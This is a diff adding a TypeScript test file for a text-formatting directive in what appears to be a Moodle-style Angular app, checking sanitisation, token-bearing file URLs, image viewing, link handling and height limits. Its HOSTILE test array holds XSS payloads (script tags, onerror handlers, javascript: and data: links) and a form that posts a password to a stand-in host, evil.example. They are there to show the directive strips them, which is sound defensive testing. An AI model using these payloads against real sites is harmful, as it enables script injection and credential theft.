@@ -1,0 +1,252 @@
+import { Component } from '@angular/core';
+import { ComponentFixture, TestBed } from '@angular/core/testing';
+import { CoreNavigator } from '@/app/navigation/navigator';
+import { provideComponentTestBasics } from '@/components/testing/component-test-setup';
+import { CoreFilterDelegate } from '@/core/filter/services/filter-delegate';
+import { CoreFilterDefaultHandler } from '@/core/filter/services/handlers/default-filter';
+import { setUpFilterTestBed, siteFilter } from '@/core/filter/testing/filter-test-bed';
+import { TEST_SITE_URL, TEST_TOKEN } from '@/services/testing/site-test-bed';
+import { CoreFormatTextDirective } from './format-text';
+import { CORE_FORMAT_TEXT_LINK_OPENER } from './link-opener';
+
+@Component({
+  template: `<core-format-text
+    [text]="text"
+    [highlight]="highlight"
+    [clean]="clean"
+    [singleLine]="singleLine"
+    [filter]="filter"
+    [maxHeight]="maxHeight"
+    component="mod_page"
+    [componentId]="7"
+    contextLevel="course"
+    [contextInstanceId]="2"
+    (afterRender)="renders = renders + 1"
+  />`,
+  imports: [CoreFormatTextDirective],
+})
+class HostComponent {
+  text = '';
+  highlight?: string;
+  clean = false;
+  singleLine = false;
+  filter = true;
+  maxHeight = 0;
+  renders = 0;
+}
+
+/** Marks the texts it filters and the elements it works on. */
+class MarkingHandler extends CoreFilterDefaultHandler {
+  override name = 'AddonFilterMarkHandler';
+  override filterName = 'mark';
+
+  override filter(text: string): string {
+    return text + '<span class="filtered"></span>';
+  }
+
+  override handleHtml(container: HTMLElement): void {
+    container.dataset['handled'] = 'yes';
+  }
+}
+
+interface Setup {
+  fixture: ComponentFixture<HostComponent>;
+  openLink: ReturnType<typeof vi.fn>;
+  openModal: ReturnType<typeof vi.fn>;
+}
+
+async function setUp(options: { viewer?: boolean } = {}): Promise<Setup> {
+  const openLink = vi.fn(async () => undefined);
+  const openModal = vi.fn(async () => undefined);
+  const bed = setUpFilterTestBed([
+    ...provideComponentTestBasics(),
+    { provide: CORE_FORMAT_TEXT_LINK_OPENER, useValue: { openLink } },
+    { provide: CoreNavigator, useValue: { hasPage: (name: string) => !!options.viewer && name === 'CoreViewerImagePage', openModal } },
+  ]);
+  await bed.addSite({ filters: [siteFilter('mark', 'course', 2)] });
+  TestBed.inject(CoreFilterDelegate).registerHandler(new MarkingHandler());
+  await new Promise((resolve) => setTimeout(resolve));
+
+  return { fixture: TestBed.createComponent(HostComponent), openLink, openModal };
+}
+
+async function render(fixture: ComponentFixture<HostComponent>, changes: Partial<HostComponent>): Promise<HTMLElement> {
+  const before = fixture.componentInstance.renders;
+  Object.assign(fixture.componentInstance, changes);
+  fixture.detectChanges();
+  await fixture.whenStable();
+  await vi.waitFor(() => expect(fixture.componentInstance.renders).toBeGreaterThan(before));
+
+  return fixture.nativeElement.querySelector('core-format-text');
+}
+
+const HOSTILE: [string, string, string][] = [
+  ['a script element', '<p>Hi</p><script>window.hacked = true</script>', 'script'],
+  ['an image with an error handler', '<img src="missing.png" onerror="window.hacked = true">', '[onerror]'],
+  ['a script link', '<a href="javascript:window.hacked = true">tap</a>', 'a[href^="javascript"]'],
+  ['a data link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>', 'a[href^="data"]'],
+  ['a form posting elsewhere', '<form action="https://evil.example/collect" method="post"><input name="password"><button>Send</button></form>', 'form'],
+];
+
+describe('CoreFormatTextDirective', () => {
+  afterEach(() => delete (window as { hacked?: boolean }).hacked);
+
+  it.each(HOSTILE)('shows %s without anything that could run or post', async (_label, html, selector) => {
+    const { fixture, openLink } = await setUp();
+
+    const element = await render(fixture, { text: `<p>Before</p>${html}<p>After</p>` });
+
+    expect(element.querySelector(selector)).toBeNull();
+    expect(element.textContent).toContain('Before');
+    expect(element.textContent).toContain('After');
+    element.querySelectorAll('a').forEach((anchor) => anchor.click());
+    expect(openLink).not.toHaveBeenCalled();
+    expect((window as { hacked?: boolean }).hacked).toBeUndefined();
+    expect(element.classList).toContain('core-text-formatted');
+  });
+
+  it("shows an embedded file of the site from its address with the token, and never gives the token to another site's image", async () => {
+    const { fixture } = await setUp();
+
+    const element = await render(fixture, {
+      text:
+        `<img id="site" src="${TEST_SITE_URL}/pluginfile.php/5/mod_page/content/1/pic.png" srcset="a.png 2x">` +
+        '<img id="relative" src="pluginfile.php/5/mod_page/content/1/other.png">' +
+        '<img id="foreign" src="https://cdn.example/pic.png">' +
+        `<video><source src="${TEST_SITE_URL}/pluginfile.php/5/mod_page/content/1/clip.mp4"></video>`,
+    });
+
+    expect(element.querySelector('#site')?.getAttribute('src')).toBe(
+      `${TEST_SITE_URL}/webservice/pluginfile.php/5/mod_page/content/1/pic.png?token=${TEST_TOKEN}`,
+    );
+    expect(element.querySelector('#site')?.hasAttribute('srcset')).toBe(false);
+    expect(element.querySelector('#relative')?.getAttribute('src')).toContain('/webservice/pluginfile.php/5/mod_page/content/1/other.png?token=');
+    expect(element.querySelector('#foreign')?.getAttribute('src')).toBe('https://cdn.example/pic.png');
+    expect(element.querySelector('source')?.getAttribute('src')).toContain(`token=${TEST_TOKEN}`);
+    expect(element.querySelectorAll('.core-media-adapt-width')).toHaveLength(4);
+  });
+
+  it('adapts images, with a button that opens the image viewer when the app has it', async () => {
+    const { fixture, openModal } = await setUp({ viewer: true });
+
+    const element = await render(fixture, { text: '<img src="https://cdn.example/pic.png" alt="Diagram"><a href="https://cdn.example/"><img src="https://cdn.example/l.png"></a>' });
+    const containers = element.querySelectorAll('.core-adapted-img-container');
+    const buttons = element.querySelectorAll<HTMLButtonElement>('.core-image-viewer-icon');
+    buttons[0].click();
+
+    expect(containers).toHaveLength(2);
+    // The image that is a link keeps only its link.
+    expect(buttons).toHaveLength(1);
+    expect(openModal).toHaveBeenCalledWith('CoreViewerImagePage', {
+      image: 'https://cdn.example/pic.png',
+      title: 'Diagram',
+      component: 'mod_page',
+      componentId: 7,
+    });
+  });
+
+  it('adds no viewer button while the app has no image viewer', async () => {
+    const { fixture } = await setUp();
+
+    const element = await render(fixture, { text: '<img src="https://cdn.example/pic.png">' });
+
+    expect(element.querySelector('.core-adapted-img-container')).not.toBeNull();
+    expect(element.querySelector('.core-image-viewer-icon')).toBeNull();
+  });
+
+  it('opens a tapped link through the link handling, with relative addresses read against the site', async () => {
+    const { fixture, openLink } = await setUp();
+
+    const element = await render(fixture, { text: '<a id="rel" href="course/view.php?id=2">Course</a> <a id="anchor" href="#part">Part</a><h3 id="part">Part</h3>' });
+    element.querySelector<HTMLAnchorElement>('#anchor')?.click();
+    element.querySelector<HTMLAnchorElement>('#rel')?.click();
+
+    expect(openLink).toHaveBeenCalledTimes(1);
+    expect(openLink.mock.calls[0]).toEqual([`${TEST_SITE_URL}/course/view.php?id=2`, expect.anything()]);
+  });
+
+  it.each([
+    // The text holds the search text as text: its markup escaped.
+    ['markup in the search text', '<img src=x onerror="window.hacked = true">', '<p>Type &lt;img src=x onerror="window.hacked = true"&gt; here</p>', 1],
+    ['pattern characters in the search text', 'a.b', '<p>a.b, A.B and aXb</p>', 2],
+  ])('highlights %s as the literal text it is', async (_label, search, text, count) => {
+    const { fixture } = await setUp();
+
+    const element = await render(fixture, { text, highlight: search });
+
+    const marks = element.querySelectorAll('mark');
+    expect(marks).toHaveLength(count);
+    marks.forEach((mark) => expect(mark.textContent?.toLowerCase()).toBe(search.toLowerCase()));
+    expect(element.querySelector('img')).toBeNull();
+  });
+
+  it('shows the text cleaned of markup on one line', async () => {
+    const { fixture } = await setUp();
+
+    const element = await render(fixture, { text: '<p>One</p><p>Two <b>three</b></p><script>x</script>', clean: true, singleLine: true });
+
+    expect(element.innerHTML).toBe('One Two three');
+    expect(element.classList).toContain('core-text-single-line');
+  });
+
+  it('runs the filters of its context before and after putting the text in place, but none when told not to', async () => {
+    const { fixture } = await setUp();
+
+    const filtered = await render(fixture, { text: '<p>Text</p>' });
+    expect(filtered.querySelector('.filtered')).not.toBeNull();
+    expect(filtered.dataset['handled']).toBe('yes');
+
+    delete filtered.dataset['handled'];
+    const unfiltered = await render(fixture, { text: '<p>Other</p>', filter: false });
+    expect(unfiltered.querySelector('.filtered')).toBeNull();
+    expect(unfiltered.dataset['handled']).toBeUndefined();
+  });
+
+  it('emits afterRender again after every change of the text, with the new text in place', async () => {
+    const { fixture } = await setUp();
+    const seen: string[] = [];
+    fixture.detectChanges();
+    fixture.debugElement.children[0].componentInstance.afterRender.subscribe(() =>
+      seen.push(fixture.nativeElement.querySelector('core-format-text').textContent),
+    );
+
+    await render(fixture, { text: '<p>First</p>' });
+    await render(fixture, { text: '<p>Second</p>' });
+
+    expect(seen).toEqual(['First', 'Second']);
+  });
+
+  describe('height limit', () => {
+    function setContentHeight(height: number) {
+      vi.spyOn(CoreFormatTextDirective.prototype as unknown as { getContentHeight(): number }, 'getContentHeight').mockReturnValue(height);
+    }
+
+    it('cuts a taller text to the limit with a show-more label, and shows it whole after a tap', async () => {
+      setContentHeight(300);
+      const { fixture } = await setUp();
+
+      const element = await render(fixture, { text: '<p>Long</p>', maxHeight: 80 });
+      expect(element.classList).toContain('core-shortened');
+      expect(element.style.maxHeight).toBe('80px');
+      expect(element.querySelector('.core-show-more')).not.toBeNull();
+
+      element.click();
+      expect(element.classList).not.toContain('core-shortened');
+      expect(element.style.maxHeight).toBe('');
+      expect(element.querySelector('.core-show-more')).toBeNull();
+    });
+
+    it.each([
+      ['a text that fits', 50, 80],
+      ['no limit', 300, 0],
+    ])('leaves %s whole', async (_label, height, maxHeight) => {
+      setContentHeight(height);
+      const { fixture } = await setUp();
+
+      const element = await render(fixture, { text: '<p>Text</p>', maxHeight });
+
+      expect(element.classList).not.toContain('core-shortened');
+      expect(element.querySelector('.core-show-more')).toBeNull();
+    });
+  });
+});
